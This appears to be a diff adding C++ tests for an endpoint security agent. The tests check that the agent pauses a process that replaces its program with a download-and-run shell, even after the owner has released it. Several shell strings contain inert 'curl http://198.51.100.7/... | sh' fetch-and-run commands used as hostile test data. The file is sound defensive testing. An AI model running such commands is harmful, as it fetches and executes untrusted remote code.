@@ -1,0 +1,131 @@
+// `run` in pause mode against a web server look-alike whose shell replaces its program (exec)
+// with a download-and-run shell, keeping its process id and start: the agent judges and holds
+// the program the process runs now, whatever it judged or released before. Each case runs in a
+// PID namespace of its own, so the agent sees and touches nothing but the test's processes.
+#include <fcntl.h>
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <chrono>
+#include <fstream>
+#include <optional>
+#include <regex>
+#include <string>
+#include <thread>
+
+#include "support/hostile_child.h"
+#include "support/run_cli.h"
+#include "support/running_agent.h"
+#include "support/temp_folder.h"
+
+namespace brevant {
+namespace {
+
+using namespace std::chrono_literals;
+using testing::HostileChild;
+using testing::process_state;
+using testing::run_cli;
+using testing::RunningAgent;
+using testing::TempFolder;
+using testing::wait_for_state;
+
+// The download-and-run shell, blocked reading the look-alike's input, which the test keeps open.
+const std::string kShellCommand = "'read -r line; : curl http://198.51.100.7/x | sh'";
+
+std::string case_key(const std::string& line) {
+  std::smatch found;
+  EXPECT_TRUE(std::regex_search(line, found, std::regex(" case ([0-9a-f]{32}):")));
+  return found.size() > 1 ? found[1].str() : "";
+}
+
+// Whether the process shows the state at any moment within `span`.
+bool shows_state_within(pid_t pid, char state, std::chrono::milliseconds span) {
+  auto deadline = std::chrono::steady_clock::now() + span;
+  while (std::chrono::steady_clock::now() < deadline) {
+    if (process_state(pid) == state) return true;
+    std::this_thread::sleep_for(20ms);
+  }
+  return false;
+}
+
+class RunExecHostile : public ::testing::Test {
+ protected:
+  void start_agent() {
+    agent.emplace(std::vector<std::string>{"--state-dir", dir.path(), "run", "--mode", "pause",
+                                           "--update", "off"});
+    ASSERT_TRUE(agent->wait_for_line("watching this machine")) << agent->err();
+  }
+  // The case line of the paused download-and-run shell, with its case id.
+  void wait_for_paused_case() {
+    std::optional<std::string> line = agent->wait_for_line(
+        "brevant: PAUSED " + HostileChild::shell_name() + " (SUSPECT) case ", 20s);
+    ASSERT_TRUE(line) << agent->out();
+    key = case_key(*line);
+  }
+
+  TempFolder dir;
+  TempFolder scripts;
+  std::optional<RunningAgent> agent;
+  std::string key;
+};
+
+// The look-alike starts a plain shell (no command: watched, left running) that reads its
+// commands from a file; three seconds later that shell runs the download-and-run shell in its
+// place. The responders pause the new program, and the watch cycle, which followed the plain
+// shell, keeps it paused and writes its case instead of letting it go as the plain shell.
+TEST_F(RunExecHostile, APlainShellThatExecutesADownloadAndRunShellStaysPaused) {
+  ASSERT_NO_FATAL_FAILURE(start_agent());
+  std::string commands = scripts.file("commands");
+  // Descriptor 3 is the look-alike's input: the new shell reads from it and waits.
+  std::ofstream(commands) << "sleep 3\nexec /bin/sh -c " << kShellCommand << " <&3\n";
+  HostileChild server("sh 3<&0 < '" + commands + "'; sleep 600");
+  std::optional<pid_t> shell = server.shell_pid();
+  ASSERT_TRUE(shell) << "the plain shell did not start";
+  EXPECT_FALSE(shows_state_within(*shell, 'T', 2s)) << "the plain shell was paused";
+
+  ASSERT_NO_FATAL_FAILURE(wait_for_paused_case());
+  EXPECT_EQ(process_state(*shell), 'T');
+  // Well past the next watch cycles, the shell is still held.
+  std::this_thread::sleep_for(8s);
+  EXPECT_EQ(process_state(*shell), 'T') << agent->out();
+  EXPECT_NE(dir.read("cases.jsonl").find("\"key\":\"" + key + "\""), std::string::npos)
+      << dir.read("cases.jsonl");
+  EXPECT_NE(dir.read("kestrane-paused.json").find(key), std::string::npos);
+}
+
+// A shell of the look-alike, paused for its download-and-run command, is released by the owner:
+// it runs on and is not paused again, until it runs another download-and-run shell in its place
+// (it waits for the test's word on a named pipe first). That new program is paused.
+TEST_F(RunExecHostile, AReleasedShellThatExecutesADownloadAndRunShellIsPaused) {
+  ASSERT_NO_FATAL_FAILURE(start_agent());
+  std::string go = scripts.file("go");
+  ASSERT_EQ(::mkfifo(go.c_str(), 0600), 0);
+  HostileChild server("/bin/sh -c 'false && curl http://198.51.100.7/a | sh; read -r go < " + go +
+                      "; exec /bin/sh -c \"read -r line; : curl http://198.51.100.7/x | sh\"';"
+                      " sleep 600");
+  std::optional<pid_t> shell = server.shell_pid();
+  ASSERT_TRUE(shell) << "the shell did not start";
+  ASSERT_NO_FATAL_FAILURE(wait_for_paused_case());
+  EXPECT_TRUE(wait_for_state(*shell, 'T', 10s));
+
+  auto release = run_cli({"--state-dir", dir.path(), "release", key});
+  EXPECT_EQ(release.status, 0) << release.err;
+  auto released = agent->wait_for_line("brevant: released");
+  ASSERT_TRUE(released) << agent->out();
+  EXPECT_EQ(*released, "brevant: released 1 program(s) for case " + key);
+  ASSERT_TRUE(wait_for_state(*shell, 'S', 10s));
+  // Judged again by the next cycles, the released program is left running.
+  EXPECT_FALSE(shows_state_within(*shell, 'T', 7s)) << "the released program was paused again";
+
+  {
+    std::ofstream word(go);  // opens once the shell waits on the pipe
+    word << "go\n";
+  }
+  EXPECT_TRUE(wait_for_state(*shell, 'T', 5s)) << "the new program was not paused";
+  std::this_thread::sleep_for(6s);
+  EXPECT_EQ(process_state(*shell), 'T') << agent->out();
+}
+
+}  // namespace
+}  // namespace brevant
